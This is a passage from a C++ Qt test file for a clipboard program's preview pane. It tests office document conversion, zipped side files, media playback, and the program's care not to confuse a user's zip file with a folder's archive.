    QCOMPARE(p.dialogs.shown.size(), 1);
    QCOMPARE(p.clipboard.writes, writes);
    QCOMPARE(p.item(caption).timesUsed, timesUsed);
    // The record of dialogs lives as long as the shared program, and the count above expects to
    // start from none.
    p.dialogs.shown.clear();
}

// The document is converted while the window goes on, with capture on throughout; then shown.
void TestPreviewPane::officeDocumentWithConverter()
{
    PreviewProgram &p = *m_program;
    // In place before the click and kept until the end of the test, so the converter can be found
    // and run.
    const SlowConverter converter(p.tmp);
    auto *captureSwitch = p.child<QCheckBox>(QStringLiteral("cbActive"));
    QVERIFY(captureSwitch->isChecked());
    // Listens from before the click, so capture being turned off and on again would be noticed,
    // which a look at the final state would miss.
    QSignalSpy switched(captureSwitch, &QCheckBox::toggled);
    p.click(QStringLiteral("report.docx"));
    // Not polled: the note has to be there when the click returns, while the conversion is still
    // running.
    QCOMPARE(p.shownDisplays(), QStringList{"mClipboardItemContent"});
    QCOMPARE(p.textBox()->toPlainText(), QStringLiteral("Converting the document..."));
    QTRY_COMPARE_WITH_TIMEOUT(p.shownDisplays(), QStringList{"ocOfficeViewer"}, 20000);
    // One page shows that the converted document was really loaded and not just its empty viewer
    // shown.
    QCOMPARE(p.child<QPdfView>(QStringLiteral("ocOfficeViewer"))->document()->pageCount(), 1);
    QCOMPARE(switched.size(), 0);
}

// Another item shown while a document converts: the converter is stopped and its result never
// replaces the item shown.
void TestPreviewPane::officeConversionGivesWayToTheNextItem()
{
    PreviewProgram &p = *m_program;
    const SlowConverter converter(p.tmp);
    p.click(QStringLiteral("report.docx"));
    // The converter has to be running before the next click, otherwise there would be nothing to
    // stop.
    QTRY_VERIFY(!converter.processFolder().isEmpty());
    // Kept in a variable because the test needs the path after the converter has ended.
    const QString process = converter.processFolder();
    p.click(QStringLiteral("plain words"));
    // Checked without waiting: the converter is gone by the time the click returns.
    QVERIFY(!QFileInfo::exists(process));
    // Time for a late result to arrive, which would replace the plain text checked below.
    QTest::qWait(1500);
    QCOMPARE(p.shownDisplays(), QStringList{"mClipboardItemContent"});
    QCOMPARE(p.textBox()->document()->firstBlock().text(), QStringLiteral("plain words"));
}

void TestPreviewPane::zippedSideFiles()
{
    PreviewProgram p({"ZipFolder=1"});
    // Both files are zipped before the start, so the program opens on a folder already in zipped
    // form.
    ZipSideFile(p.data(QStringLiteral("notes.txt")), p.data(), ArchiveTarget::New);
    ZipSideFile(p.data(QStringLiteral("image1.png")), p.data(), ArchiveTarget::New);
    QVERIFY(p.start());
    p.click(QStringLiteral("notes.txt"));
    QCOMPARE(p.textBox()->toPlainText(), QStringLiteral("File Content:\nline one\nline two\n"));
    // Relative references are resolved against the Temp folder, where the file has been unpacked,
    // not against the working folder.
    QCOMPARE(p.pane()->baseFolder(), p.data(kSettingsFolder + QStringLiteral("Temp/")));
    // Versions are found by the item's own name, so the zipped form does not hide them.
    QVERIFY(!p.child(QStringLiteral("gbVersions"))->isHidden());

    p.click(QStringLiteral("image1.png"));
    QCOMPARE(p.shownDisplays(), QStringList{"imgClipboardItem"});
    // The file unpacked for the previous item is gone, as each showing starts with an empty Temp
    // folder.
    QVERIFY(!QFileInfo::exists(p.data(kSettingsFolder + QStringLiteral("Temp/notes.txt"))));

    // Dropped as a file: the copy in "unziptoclip", the only thing there.
    p.tmp.write(QStringLiteral("data/kvScrapbookSettings/unziptoclip/earlier.txt"), "earlier");
    // Changed in the running program, and only now, so the picture is dropped as a file without a
    // question.
    p.context.settings.writeString(QString::fromLatin1(SettingsDocument::kGeneral), QStringLiteral("GraphicsStore"),
                                   QStringLiteral("2"));
    p.window->findChild<CopyBackController *>()->dxNavBar1CopyClipboardClick();
    const QString unzipToClip = p.data(kSettingsFolder + QStringLiteral("unziptoclip/"));
    QCOMPARE(p.clipboard.files, QStringList{unzipToClip + QStringLiteral("image1.png")});
    // The earlier file has been removed, so the folder holds just the file of the latest copy.
    QCOMPARE(QDir(unzipToClip).entryList(QDir::Files), QStringList{"image1.png"});
}

void TestPreviewPane::mediaPlayer_data()
{
    QTest::addColumn<QString>("caption");
    QTest::addColumn<bool>("playable");
    QTest::newRow("sound") << "tone.wav" << true;
    // This row and the next have the names of media files but content that cannot be played, so
    // the failure shows only when the player tries.
    QTest::newRow("video that is not one") << "clip.mp4" << false;
    QTest::newRow("sound file with a damaged inside") << "noise.wav" << false;
}

// The player loads the file paused, knows its length and plays it on a click; a file it cannot
// play says so in the text box instead of leaving an empty player.
void TestPreviewPane::mediaPlayer()
{
    QFETCH(QString, caption);
    QFETCH(bool, playable);
    PreviewProgram &p = *m_program;
    p.click(caption);
    auto *player = p.window->findChild<QMediaPlayer *>();
    QVERIFY(player);
    if (!playable) {
        // The player reports its failure some time after the click, so the switch to the text box
        // is polled.
        QTRY_COMPARE_WITH_TIMEOUT(p.shownDisplays(), QStringList{"mClipboardItemContent"}, kPageWaitMs);
        QCOMPARE(p.textBox()->toPlainText(), QStringLiteral("Cannot preview this file"));
        return;
    }
    QCOMPARE(p.shownDisplays(), QStringList{"mpClipboardItem"});
    auto *position = p.child<QSlider>(QStringLiteral("tbMediaPosition"));
    // The slider gets its range once the player knows the file's length, so this waits for loading
    // to finish.
    QTRY_VERIFY_WITH_TIMEOUT(position->maximum() > 900 && position->isEnabled(), kPageWaitMs);
    // Loading alone must not start the sound.
    QCOMPARE(player->playbackState(), QMediaPlayer::StoppedState);
    QTest::mouseClick(p.child<QToolButton>(QStringLiteral("btnPlayPause")), Qt::LeftButton);
    QTRY_COMPARE_WITH_TIMEOUT(player->playbackState(), QMediaPlayer::PlayingState, kPageWaitMs);
    QCOMPARE(p.shownDisplays(), QStringList{"mpClipboardItem"});

    // Another item stops the sound.
    p.click(QStringLiteral("plain words"));
    // Stopped by the time the click returns. The player object itself stays and can still be
    // asked.
    QCOMPARE(player->playbackState(), QMediaPlayer::StoppedState);
    QCOMPARE(p.shownDisplays(), QStringList{"mClipboardItemContent"});
}

// A conversion of the working folder cut short leaves both forms side by side: each item shows
// from the form it is in, whatever ZipFolder says.
void TestPreviewPane::halfConvertedFolderShowsEveryItem_data()
{
    // The same mixed folder under both settings, so that in each row one of the two items is in
    // the form the setting does not call for.
    QTest::addColumn<QString>("zipFolder");
    QTest::newRow("option on") << "ZipFolder=1";
    QTest::newRow("option off") << "ZipFolder=0";
}

void TestPreviewPane::halfConvertedFolderShowsEveryItem()
{
    QFETCH(QString, zipFolder);
    PreviewProgram p({zipFolder});
    // Only this file is zipped and image1.png stays plain, which gives the mixed state.
    ZipSideFile(p.data(QStringLiteral("notes.txt")), p.data(), ArchiveTarget::New);
    QVERIFY(p.start());
    p.click(QStringLiteral("notes.txt"));
    QCOMPARE(p.textBox()->toPlainText(), QStringLiteral("File Content:\nline one\nline two\n"));
    p.click(QStringLiteral("image1.png"));
    QCOMPARE(p.shownDisplays(), QStringList{"imgClipboardItem"});
}

// A file item named as the folder item's archive ("photos-Folder.zip", the user's own zip) is
// never taken for the folder: the preview shows the folder's own tree and Copy To Clipboard
// drops the folder itself. Both keep their files.
void TestPreviewPane::aFileNamedAsAFoldersArchiveIsNotIts_data()
{
    QTest::addColumn<QString>("zipFolder");
    QTest::newRow("option off") << "ZipFolder=0";
    QTest::newRow("option on, the folder left plain") << "ZipFolder=1";
}

void TestPreviewPane::aFileNamedAsAFoldersArchiveIsNotIts()
{
    QFETCH(QString, zipFolder);
    PreviewProgram p({zipFolder});
    p.tmp.folder(QStringLiteral("inside"));
    // A name and content found nowhere in the real folder, so either one turning up would tell
    // that the archive had been used.
    p.tmp.write(QStringLiteral("inside/evil.txt"), "not the folder's");
    const QString archive = p.data(QStringLiteral("photos") + FileNames::ZippedFolderSuffix);
    // Written before the start, at exactly the path the program would give to the zipped form of
    // "photos".
    ZipFolderTree(p.tmp.path(QStringLiteral("inside")), archive, ArchiveTarget::New);
    QVERIFY(p.start());
    // Makes the archive an item in its own right, standing beside the folder item whose name it
    // resembles.
    p.replaceItem(QStringLiteral("blob.bin"), QFileInfo(archive).fileName(), QFileInfo(archive).fileName());

    p.click(QStringLiteral("photos"));
    auto *tree = p.child<QTreeWidget>(QStringLiteral("tvItem"));
    QCOMPARE(tree->topLevelItemCount(), 1);
    QStringList children;
    for (int i = 0; i < tree->topLevelItem(0)->childCount(); ++i)
        children << tree->topLevelItem(0)->child(i)->text(0);
    // The real folder's entries; the archive taken by mistake would give "evil.txt".
    QCOMPARE(children, QStringList({"a-sub", "b-sub", "0-first.jpg"}));
    p.window->findChild<CopyBackController *>()->dxNavBar1CopyClipboardClick();
    QCOMPARE(p.clipboard.files, QStringList{p.data(QStringLiteral("photos"))});

    // The archive still holds its own entry and nothing from the folder, and the check after it
    // finds the folder's file in place.
    QCOMPARE(ZipEntryNames(archive), QStringList{"evil.txt"});
    QVERIFY(QFileInfo::exists(p.data(QStringLiteral("photos/a-sub/x.jpg"))));
    QVERIFY(p.dialogs.shown.isEmpty());
}

int main(int argc, char *argv[])
{
    // Comes before the application object, as the web engine's process-wide setup cannot be done
    // later.
    PrepareWebEngine();
    QApplication app(argc, argv);
    TestPreviewPane test;
    return QTest::qExec(&test, argc, argv);
}

#include "tst_preview_pane.moc"
